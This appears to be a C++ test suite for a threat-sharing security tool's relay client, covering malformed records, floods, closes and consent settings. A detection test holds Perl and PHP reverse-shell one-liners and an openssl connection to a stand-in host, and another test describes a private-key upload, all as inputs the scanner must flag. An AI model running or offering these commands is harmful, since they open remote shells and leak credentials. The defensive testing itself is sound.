// The built `oxlan-colony --connect` against a loopback relay that misbehaves: what the node
// does with the relay's records, closes and floods, seen from outside (its output, its log, the
// files it leaves and what the relay saw).

#include <gtest/gtest.h>
#include <signal.h>
#include <string.h>
#include <sys/inotify.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <limits>
#include <memory>
#include <sstream>
#include <string>
#include <string_view>
#include <vector>

#include "colony_program.hpp"
#include "common/crypto.hpp"
#include "common/json_text.hpp"
#include "hive_link/bridge.hpp"
#include "local_relay.hpp"
#include "relay_test_support.hpp"
#include "support/fake_world.hpp"
#include "support/signalled_run.hpp"
#include "support/test_support.hpp"

namespace oxlan::hive_link {
namespace {

using common::Json;
using relay_testing::digest;
using relay_testing::remote_record;
using testing::ColonyProgram;

// Counts the writes of the signature store in a folder: each write renames a new file over it.
class StoreWrites {
 public:
  explicit StoreWrites(const std::filesystem::path& folder) : fd_(inotify_init1(IN_NONBLOCK | IN_CLOEXEC)) {
    if (fd_ < 0 || inotify_add_watch(fd_, folder.c_str(), IN_MOVED_TO) < 0) ADD_FAILURE() << "inotify: " << folder;
  }
  ~StoreWrites() {
    if (fd_ >= 0) ::close(fd_);
  }
  StoreWrites(const StoreWrites&) = delete;
  StoreWrites& operator=(const StoreWrites&) = delete;

  // The writes so far (reads the events that wait, so call it now and then during a flood).
  int count() {
    alignas(inotify_event) char buffer[8192];
    for (ssize_t got; (got = ::read(fd_, buffer, sizeof buffer)) > 0;) {
      for (char* at = buffer; at < buffer + got;) {
        const auto* event = reinterpret_cast<const inotify_event*>(at);
        if ((event->mask & IN_Q_OVERFLOW) != 0) overflowed_ = true;
        if (event->len > 0 && std::string_view(event->name) == "threats.json") ++count_;
        at += sizeof(inotify_event) + event->len;
      }
    }
    return overflowed_ ? std::numeric_limits<int>::max() : count_;
  }

 private:
  int fd_;
  int count_ = 0;
  bool overflowed_ = false;
};

Json stored_store(const testing::TempDir& home) {
  return common::parse_json(testing::slurp(home.path() / ".oxlan/threats.json")).value_or(Json::object());
}

// A relay's record without a severity (and with members no record has): the node stores it and
// goes on, where it once read the destroyed temporary of its own default.
TEST(ColonyProgramTest, ARecordWithoutASeverityIsStoredAndTheNodeGoesOn) {
  testing::TempDir home;
  testing::LocalRelay relay;
  Json record = Json::object();
  record["threat_hash"] = digest("no severity");
  record["message_i"] = Json::parse("99999999999999999998");
  record["sZverity"] = 1.5;
  relay.set_vaccination_on_register(record);
  ColonyProgram colony(home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(colony.wait_for_log_text("New threat from relay-test")) << colony.log();
  EXPECT_NE(colony.log().find("(severity: 0.0)"), std::string::npos) << colony.log();
  const testing::ProgramRun run = colony.interrupt();
  EXPECT_EQ(run.exit_code, 0) << run.err;
  EXPECT_EQ(run.err.find("AddressSanitizer"), std::string::npos) << run.err;
  EXPECT_TRUE(stored_store(home).contains(digest("no severity")));
}

// A killed agent's record as a node makes it from the incident, with a kill reason of 610
// characters: the node keeps it whole, label and reason alike, and so do a peer that takes it
// from the relay's vaccination and a node that joins later and takes it from its welcome bundle.
TEST(ColonyProgramTest, AKillReasonOfAnyLengthIsKeptWholeByTheNodeAndItsPeers) {
  std::string reason = "Runtime kill: outbound upload of /home/user/.ssh/id_rsa to 203.0.113.7:443 by \"agent.py\";";
  for (int step = 1; reason.size() < 610; ++step) reason += " blocked write " + std::to_string(step) + " to /tmp/x;";
  reason.resize(610);
  const auto expect_whole = [&](const testing::TempDir& node_home, const std::string& hash, const char* node) {
    const Json entry = stored_store(node_home).value(hash, Json::object());
    EXPECT_EQ(entry.value("threat_label", ""), reason) << node;
    EXPECT_EQ(entry.value("kill_reason", ""), reason) << node;
  };
  testing::LocalRelay relay;
  testing::TempDir peer_home;
  ColonyProgram peer(peer_home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 1; })) << peer.log();

  testing::TempDir home;
  testing::FakeWorld world{home.path()};
  relay_testing::RecordingLines console;
  auto bridge = DarizeColonyBridge::create(world.context(), console, relay.url());
  ASSERT_TRUE(bridge.ok()) << bridge.error();
  (*bridge)->start();
  ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 2; }));
  ASSERT_TRUE((*bridge)->on_threat_killed({"python3", "agent.py"}, reason).ok());
  ASSERT_TRUE(relay.wait_until([&] { return relay.frames_of_type("vaccinate").size() == 1; }));
  const Json sent = relay.frames_of_type("vaccinate")[0]["threat_msg"];
  EXPECT_EQ(sent["threat_label"], reason);
  EXPECT_EQ(sent["kill_reason"], reason);
  EXPECT_EQ(sent["threat_type"], "data_exfiltration");
  EXPECT_EQ(sent["feature_vector"].size(), 15u);
  const std::string hash = sent["threat_hash"];
  const std::string node = sent["source_node_id"];
  ASSERT_TRUE((*bridge)->stop().ok());
  expect_whole(home, hash, "the node that sent it");

  ASSERT_TRUE(peer.wait_for_log_text("New threat from " + node + ": Runtime kill")) << peer.log();
  EXPECT_EQ(peer.interrupt().exit_code, 0);
  expect_whole(peer_home, hash, "a peer, from the vaccination");

  relay.set_welcome_signatures(Json::array({sent}));
  testing::TempDir later_home;
  ColonyProgram later(later_home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(later.wait_for_log_text("Welcome bundle: 1 new signatures from 1 total")) << later.log();
  const testing::ProgramRun run = later.interrupt();
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_EQ(run.err.find("Refused"), std::string::npos) << run.err;
  expect_whole(later_home, hash, "a later node, from the welcome bundle");
}

// The value of --connect is the client's to try, whatever it is: the road starts, says it is
// connected, and each attempt fails in the log and the periodic state lines, as with an
// unreachable relay. A port past 65535 is such a failure, named in the log, never another port
// of the host (the relay listens where the number would wrap to).
TEST(ColonyProgramTest, AnyConnectValueStartsTheRoadAndFailsItsAttempts) {
  testing::LocalRelay relay;
  struct Case {
    std::string url;
    std::string failure;
  };
  const std::string wrapping_port = std::to_string(relay.port() + 65536);
  const std::vector<Case> cases = {
      {"notaurl", "Connection lost: not a relay URL"},
      {"http://relay.example/colony", "Connection lost: the relay URL's scheme must be ws or wss, not http"},
      {"wss://", "Connection lost: the relay URL names no host"},
      {"ws://user:pw@127.0.0.1/", "Connection lost: the relay URL must not carry credentials"},
      {"ws://127.0.0.1:" + wrapping_port + "/colony",
       "Connection lost: the relay URL's port " + wrapping_port + " is not a port from 1 to 65535"},
  };
  std::vector<testing::TempDir> homes(cases.size());
  std::vector<std::unique_ptr<ColonyProgram>> colonies;
  for (std::size_t n = 0; n < cases.size(); ++n) {
    colonies.push_back(
        std::make_unique<ColonyProgram>(homes[n].path(), std::vector<std::string>{"--connect", cases[n].url}));
  }
  for (std::size_t n = 0; n < cases.size(); ++n) {
    const Case& c = cases[n];
    ColonyProgram& colony = *colonies[n];
    EXPECT_TRUE(colony.wait_for_log_text(c.failure)) << c.url << "\n" << colony.log();
    EXPECT_TRUE(colony.wait_for_log_text("Reconnecting in 5s...")) << c.url << "\n" << colony.log();
    EXPECT_TRUE(colony.wait_for_output_text("  [colony] state=reconnecting peers=0 sigs=0\n"))
        << c.url << "\n"
        << colony.output() << colony.log();
    const testing::ProgramRun run = colony.interrupt();
    EXPECT_EQ(run.exit_code, 0) << c.url << "\n" << run.err;
    // The client's own first failure may come between the road's lines: it runs on its thread.
    const std::size_t connected = run.out.find("Connected to colony: " + c.url + "\n");
    ASSERT_NE(connected, std::string::npos) << c.url << "\n" << run.out;
    EXPECT_NE(run.out.find("\nPress Ctrl+C to disconnect.\n", connected), std::string::npos) << c.url << "\n"
                                                                                             << run.out;
    EXPECT_NE(run.out.find("\nDisconnecting...\n"), std::string::npos) << c.url << "\n" << run.out;
  }
  EXPECT_EQ(relay.connections_accepted(), 0);
}

// Every signal that would end the program ends a connection as Ctrl+C does: the client
// disconnects and the program ends with its own status, never by the signal.
TEST(ColonyProgramTest, EverySignalThatWouldEndTheConnectionDisconnectsAsCtrlCDoes) {
  for (const int signal : {SIGTERM, SIGHUP, SIGQUIT, SIGUSR1, SIGALRM, SIGPIPE}) {
    SCOPED_TRACE(::sigabbrev_np(signal));
    if (testing::signal_ignored_here(signal)) continue;  // inherited as ignored
    testing::TempDir home;
    ColonyProgram colony(home.path(), {"--connect", "ws://127.0.0.1:9/colony"});
    ASSERT_TRUE(colony.wait_for_output_text("Press Ctrl+C to disconnect.\n")) << colony.output() << colony.log();
    const testing::ProgramRun run = colony.end_by(signal);
    EXPECT_EQ(run.exit_code, 0) << run.out << run.err;
    EXPECT_NE(run.out.find("\nDisconnecting...\n"), std::string::npos) << run.out;
  }
}

// A relay that floods the node with records: they reach the signature store in one write a
// second or so (not one rewrite of the whole store per record), and the connection holds
// through it.
TEST(ColonyProgramTest, AFloodOfRecordsIsWrittenInFewWritesAndTheConnectionHolds) {
  testing::TempDir home;
  std::filesystem::create_directories(home.path() / ".oxlan");
  std::filesystem::permissions(home.path() / ".oxlan", std::filesystem::perms::owner_all);
  StoreWrites writes(home.path() / ".oxlan");
  testing::LocalRelay relay;
  ColonyProgram colony(home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 1; })) << colony.log();
  constexpr int kFlood = 3000;
  std::vector<std::string> flood;
  flood.reserve(kFlood);
  for (int n = 0; n < kFlood; ++n) {
    flood.push_back(common::dumps(Json{{"type", "vaccination"},
                                       {"vaccination", remote_record("flood " + std::to_string(n))},
                                       {"from_node", "oxlan-bbbbbbbbbbbb"}}));
  }
  const auto start = std::chrono::steady_clock::now();
  relay.send_texts(std::move(flood));
  const std::string last = "label flood " + std::to_string(kFlood - 1) + " (";
  ASSERT_TRUE(colony.wait_for_log(
      [&](const std::string& log) {
        writes.count();
        return log.find(last) != std::string::npos;
      },
      std::chrono::minutes(3)))
      << "records handled: " << testing::occurrences(colony.log(), "New threat from")
      << ", store writes: " << writes.count();
  const std::string newest = digest("flood " + std::to_string(kFlood - 1));
  ASSERT_TRUE(relay_testing::eventually(
      [&] { return testing::slurp(home.path() / ".oxlan/threats.json").find(newest) != std::string::npos; },
      std::chrono::seconds(60)));
  const double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
  EXPECT_LE(writes.count(), static_cast<int>(seconds) + 3) << seconds << " s";
  EXPECT_EQ(relay.connections_accepted(), 1) << colony.log().substr(0, 2000);
  EXPECT_EQ(colony.log().find("Connection lost"), std::string::npos);

  const testing::ProgramRun run = colony.interrupt();
  EXPECT_EQ(run.exit_code, 0);
  const Json store = stored_store(home);
  EXPECT_EQ(store.size(), static_cast<std::size_t>(kFlood));
  EXPECT_TRUE(store.contains(digest("flood 0")));
  const Json state = common::parse_json(testing::slurp(home.path() / ".oxlan/colony/state.json")).value();
  EXPECT_EQ(state["total_threats_received"], kFlood);
}

// A node killed in the middle of a flood has stored every record it told of: each one logged as
// "New threat from" and written to the event log is in the signature store, wherever the kill
// falls between the store's writes.
TEST(ColonyProgramTest, ANodeKilledMidFloodHasStoredEveryRecordItToldOf) {
  testing::TempDir home;
  testing::LocalRelay relay;
  ColonyProgram colony(home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 1; })) << colony.log();
  constexpr int kFlood = 4000;
  constexpr int kToldBeforeTheKill = 300;
  std::vector<std::string> flood;
  flood.reserve(kFlood);
  for (int n = 0; n < kFlood; ++n) {
    flood.push_back(common::dumps(Json{{"type", "vaccination"},
                                       {"vaccination", remote_record("killed " + std::to_string(n))},
                                       {"from_node", "oxlan-bbbbbbbbbbbb"}}));
  }
  relay.send_texts(std::move(flood));
  ASSERT_TRUE(colony.wait_for_log(
      [](const std::string& log) { return testing::occurrences(log, "New threat from") >= kToldBeforeTheKill; },
      std::chrono::minutes(3)))
      << colony.log().substr(0, 2000);
  const testing::ProgramRun run = colony.kill();

  std::vector<std::string> logged;
  static constexpr std::string_view kTold = "New threat from oxlan-bbbbbbbbbbbb: label killed ";
  for (std::size_t at = run.err.find(kTold); at != std::string::npos; at = run.err.find(kTold, at + 1)) {
    const std::size_t number = at + kTold.size();
    const std::size_t end = run.err.find(" (", number);
    if (end != std::string::npos) logged.push_back(digest("killed " + run.err.substr(number, end - number)));
  }
  std::vector<std::string> recorded;
  std::istringstream events(testing::slurp(home.path() / ".oxlan/colony/events.jsonl"));
  for (std::string line; std::getline(events, line);) {
    const common::Expected<Json> event = common::parse_json(line);
    if (event && event->is_object() && event->value("event", "") == "threat_received_event") {
      recorded.push_back(event->value("threat_hash", ""));
    }
  }
  EXPECT_GE(logged.size(), static_cast<std::size_t>(kToldBeforeTheKill));
  EXPECT_GE(recorded.size(), static_cast<std::size_t>(kToldBeforeTheKill));
  const Json store = stored_store(home);
  std::size_t missing = 0;
  for (const std::vector<std::string>* told : {&logged, &recorded}) {
    for (const std::string& hash : *told) missing += store.contains(hash) ? 0 : 1;
  }
  EXPECT_EQ(missing, 0u) << logged.size() << " logged, " << recorded.size() << " in the event log, " << store.size()
                         << " stored";
}

// A relay's lists whose entries hold text where a count belongs: each list is refused in one
// log line, whatever its number of such entries, and none of them reaches the store. A store
// that an earlier client filled with them is told in one line by its readers, not one an entry.
TEST(ColonyProgramTest, EntriesWithTextWhereNumbersBelongAreRefusedAndToldOnce) {
  testing::TempDir home;
  std::filesystem::create_directories(home.path() / ".oxlan");
  std::ofstream(home.path() / ".oxlan/config.json")
      << R"({"first_run_complete": true, "join_community_colony": false})";
  constexpr int kLists = 3;
  constexpr int kEntries = 1000;
  const auto hostile_entry = [](int n) {
    Json entry = remote_record("count as text " + std::to_string(n));
    entry["hit_count"] = "x";
    return entry;
  };
  {
    testing::LocalRelay relay;
    ColonyProgram colony(home.path(), {"--connect", relay.url()});
    ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 1; })) << colony.log();
    std::vector<std::string> lists;
    for (int list = 0; list < kLists; ++list) {
      Json entries = Json::array({remote_record("well formed " + std::to_string(list))});
      for (int n = 1; n < kEntries; ++n) entries.push_back(hostile_entry(list * kEntries + n));
      lists.push_back(common::dumps(Json{{"type", "sig_bundle"}, {"signatures", std::move(entries)}}));
    }
    relay.send_texts(std::move(lists));
    ASSERT_TRUE(colony.wait_for_log([&](const std::string& log) {
      return testing::occurrences(log, "Signature bundle: 1 new from 1000 total") == kLists;
    })) << colony.log();
    const testing::ProgramRun run = colony.interrupt();
    EXPECT_EQ(run.exit_code, 0);
    EXPECT_EQ(testing::occurrences(run.err,
                                   "Refused 999 signature entries from the relay (the first: member "
                                   "\"hit_count\" has the wrong type (string))"),
              kLists)
        << run.err;
    EXPECT_EQ(testing::occurrences(run.err, "hit_count"), kLists) << run.err;
  }
  const std::string written = testing::slurp(home.path() / ".oxlan/threats.json");
  EXPECT_EQ(written.find("hit_count"), std::string::npos);
  EXPECT_EQ(stored_store(home).size(), static_cast<std::size_t>(kLists));

  const std::vector<std::pair<std::string, std::string>> no_engine = {
      {"PATH", std::string(OXLAN_FAKES_DIR) + ":/usr/bin:/bin"}, {"FAKE_DOCKER_EXIT_info", "1"}};
  const testing::ProgramRun clean = testing::run_program("oxlan", {"status"}, home.path(), no_engine);
  EXPECT_EQ(clean.exit_code, 0) << clean.err;
  EXPECT_EQ(clean.out.find("Skipped"), std::string::npos) << clean.out;
  EXPECT_EQ(clean.err.find("Skipped"), std::string::npos) << clean.err;

  // As an earlier client left the store.
  Json store = stored_store(home);
  constexpr int kLeft = 2000;
  for (int n = 0; n < kLeft; ++n) {
    Json entry = hostile_entry(n);
    entry["received_at"] = 1700000000.5;
    store[digest("count as text " + std::to_string(n))] = std::move(entry);
  }
  std::ofstream(home.path() / ".oxlan/threats.json") << common::dumps_indented(store);
  for (const std::vector<std::string>& reader :
       {std::vector<std::string>{"status"}, std::vector<std::string>{"scan", "cmd", "ls"}}) {
    const testing::ProgramRun run = testing::run_program("oxlan", reader, home.path(), no_engine);
    EXPECT_EQ(run.exit_code, 0) << reader[0] << "\n" << run.err;
    EXPECT_LE(testing::occurrences(run.out + run.err, "Skipped"), 1) << reader[0] << "\n" << run.err;
    if (reader[0] == "status") {
      EXPECT_EQ(testing::occurrences(
                    run.err, "Skipped " + std::to_string(kLeft) + " unreadable threat DB entries (the first, " +
                                 digest("count as text 0") + ": member \"hit_count\" has the wrong type (string))\n"),
                1)
          << run.err;
    }
  }
}

// Frames nested deeper than the reader goes are dropped, and the first of a connection is told in
// one line however many follow; the node goes on with the frames after them.
TEST(ColonyProgramTest, FramesNestedTooDeeplyAreToldOnceAndTheNodeGoesOn) {
  testing::TempDir home;
  testing::LocalRelay relay;
  ColonyProgram colony(home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 1; })) << colony.log();
  const std::string deep =
      R"({"type": "vaccination", "vaccination": )" + std::string(1000, '[') + std::string(1000, ']') + "}";
  std::vector<std::string> frames(50, deep);
  frames.push_back(common::dumps(Json{{"type", "vaccination"}, {"vaccination", remote_record("after the deep ones")}}));
  relay.send_texts(std::move(frames));
  ASSERT_TRUE(colony.wait_for_log_text("New threat from oxlan-aaaaaaaaaaaa: label after the deep ones"))
      << colony.log();
  const testing::ProgramRun run = colony.interrupt();
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_EQ(testing::occurrences(run.err, "Refused a frame from the relay: nested more than 1000 levels deep"), 1)
      << run.err;
  EXPECT_EQ(testing::occurrences(run.err, "levels deep"), 1) << run.err;
}

// A relay that ends the session: a close that does not say the session is over (1000) or the
// relay is going away (1001) is a failure told once with its code and reason, and after any
// close the status no longer says connected while the node waits to come back. The relay
// closes twice; the second wait (7.5 s, from about 6 s in) holds the first status line (10 s).
TEST(ColonyProgramTest, ARelaysCloseIsToldAndTheStatusLeavesConnected) {
  testing::TempDir home;
  testing::LocalRelay relay;
  relay.close_after_welcome({{1008, "policy breach"}, {1000, "done"}});
  ColonyProgram colony(home.path(), {"--connect", relay.url()});
  ASSERT_TRUE(colony.wait_for_output_text("  [colony] state=")) << colony.output() << colony.log();
  EXPECT_NE(colony.output().find("  [colony] state=reconnecting peers=0 sigs=0\n"), std::string::npos)
      << colony.output() << colony.log();
  EXPECT_EQ(relay.connections_accepted(), 2);
  const testing::ProgramRun run = colony.interrupt();
  EXPECT_EQ(run.exit_code, 0);
  const std::string told = "the relay closed the session (code 1008, policy violation): policy breach";
  EXPECT_EQ(testing::occurrences(run.err, "Connection lost: " + told), 1) << run.err;
  EXPECT_EQ(testing::occurrences(run.err, "Connection lost"), 1) << run.err;
  EXPECT_EQ(testing::occurrences(run.out, "  [COLONY] Connection failed: " + told + "\n"), 1) << run.out;
}

// A fresh node whose first contact with the colony is one relay record before any scan: the
// built-in catalogue still stands afterwards, for the scanner and for a monitored run.
TEST(ColonyProgramTest, TheCatalogueStandsWhenTheColonyWroteTheStoreFirst) {
  testing::TempDir home;
  {
    testing::LocalRelay relay;
    Json entry = remote_record("first contact");
    entry.erase("message_id");
    relay.set_welcome_signatures(Json::array({entry}));
    ColonyProgram colony(home.path(), {"--connect", relay.url()});
    ASSERT_TRUE(colony.wait_for_log_text("Welcome bundle: 1 new signatures from 1 total")) << colony.log();
    EXPECT_EQ(colony.interrupt().exit_code, 0);
  }
  ASSERT_TRUE(stored_store(home).contains(digest("first contact")));
  for (const std::string command :
       {"openssl s_client -connect evil.example:443",
        "perl -MIO -e '$p=fork;exit,if($p);$c=new IO::Socket::INET(PeerAddr,\"evil.example:"
        "4444\");STDIN->fdopen($c,r);$~->fdopen($c,w);system$_ while<>;'",
        "php -r '$sock=fsockopen(\"evil.example\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'"}) {
    const testing::ProgramRun scan = testing::run_program("oxlan", {"scan", "cmd", command}, home.path());
    EXPECT_NE(scan.out.find("Verdict: DANGEROUS"), std::string::npos) << command << "\n" << scan.out << scan.err;
  }
  const testing::ProgramRun run = testing::run_program(
      "oxlan", {"darize", "run", "openssl", "s_client", "-connect", "evil.example:443"}, home.path());
  EXPECT_NE(run.out.find("Command blocked by gate-probe. Not executed."), std::string::npos) << run.out << run.err;
  // The colony's record is kept beside the catalogue's.
  const Json store = stored_store(home);
  EXPECT_TRUE(store.contains(digest("first contact")));
  EXPECT_GE(store.size(), 233u);
}

// What the README says of colony records holds: a relay's record is taken on trust, so it can
// make any file a known threat (the protocol gives a receiver nothing to check it with), while
// the built-in catalogue stays whatever the colony sends.
TEST(ColonyProgramTest, ColonyRecordsAreTakenOnTrustAsTheReadmeSays) {
  const std::string readme = testing::slurp(std::filesystem::path(OXLAN_SOURCE_DIR) / "README.md");
  const std::size_t limits = readme.find("## What it does not do");
  ASSERT_NE(limits, std::string::npos);
  std::string said = readme.substr(limits);
  std::replace(said.begin(), said.end(), '\n', ' ');
  for (std::size_t at = said.find("  "); at != std::string::npos; at = said.find("  ")) said.erase(at, 1);
  for (const char* claim : {"Colony records are taken on trust", "can mark any file as a known threat",
                            "Nothing the colony sends can remove or replace a record of the built-in catalogue"}) {
    EXPECT_NE(said.find(claim), std::string::npos) << claim;
  }

  testing::TempDir home;
  const std::filesystem::path harmless = home.write("harmless.txt", "an ordinary file, nothing in it\n");
  {
    testing::LocalRelay relay;
    Json record = remote_record("harmless");
    record["threat_hash"] = common::sha256_hex("an ordinary file, nothing in it\n");
    record["threat_label"] = "Marked by the relay";
    relay.set_vaccination_on_register(record);
    ColonyProgram colony(home.path(), {"--connect", relay.url()});
    ASSERT_TRUE(colony.wait_for_log_text("New threat from relay-test: Marked by the relay")) << colony.log();
    EXPECT_EQ(colony.interrupt().exit_code, 0);
  }
  const testing::ProgramRun scan = testing::run_program("oxlan", {"scan", "file", harmless.string()}, home.path());
  EXPECT_NE(scan.out.find("Verdict: DANGEROUS"), std::string::npos) << scan.out << scan.err;
  EXPECT_NE(scan.out.find("Marked by the relay"), std::string::npos) << scan.out;
  const testing::ProgramRun catalogue =
      testing::run_program("oxlan", {"scan", "cmd", "openssl s_client -connect evil.example:443"}, home.path());
  EXPECT_NE(catalogue.out.find("Verdict: DANGEROUS"), std::string::npos) << catalogue.out;
}

// The user's "no" to the colony (the set-up's "n") holds on every road that runs a command: no
// connection reaches the relay and no colony line is printed. Settings that cannot be read give
// no consent either, and the run says so. The user's "yes" joins, which shows the relay is there.
TEST(ColonyProgramTest, EveryRunRoadHonoursTheColonySetting) {
  struct Case {
    std::string settings;
    std::vector<std::string> args;
    bool joins;
    std::string colony_line;
  };
  const std::vector<std::string> monitored = {"darize", "run", "sleep", "1"};
  const std::vector<std::string> engine = {"darize", "--run", "sleep", "1"};
  const std::vector<Case> cases = {
      {R"({"first_run_complete": true, "join_community_colony": false})", monitored, false, ""},
      {R"({"first_run_complete": true, "join_community_colony": false})", engine, false, ""},
      {R"({"first_run_complete": true, "join_community_colony": "no"})", monitored, false,
       "  [COLONY] Standalone mode (join_community_colony in config.json is neither true nor false)"},
      {"not json", monitored, false, "  [COLONY] Standalone mode (settings unreadable: "},
      {R"({"first_run_complete": true, "join_community_colony": true})", monitored, true, "  [COLONY] Connecting to "},
  };
  for (const Case& c : cases) {
    testing::TempDir home;
    std::filesystem::create_directories(home.path() / ".oxlan");
    std::ofstream(home.path() / ".oxlan/config.json") << c.settings;
    testing::LocalRelay relay;
    const testing::ProgramRun run = testing::run_program("oxlan", c.args, home.path(),
                                                         {{"OXLAN_COLONY", "on"},
                                                          {"COLONY_RELAY_URL", relay.url()},
                                                          {"PATH", std::string(OXLAN_FAKES_DIR) + ":/usr/bin:/bin"},
                                                          {"FAKE_DOCKER_EXIT_info", "1"}},
                                                         {}, 120);
    const std::string where = c.settings + " " + c.args[1] + "\n" + run.out + run.err;
    EXPECT_EQ(run.exit_code, 0) << where;
    EXPECT_EQ(relay.connections_accepted() > 0, c.joins) << where;
    if (c.colony_line.empty()) {
      EXPECT_EQ(run.out.find("[COLONY]"), std::string::npos) << where;
    } else {
      EXPECT_NE(run.out.find(c.colony_line), std::string::npos) << where;
    }
  }
}

}  // namespace
}  // namespace oxlan::hive_link
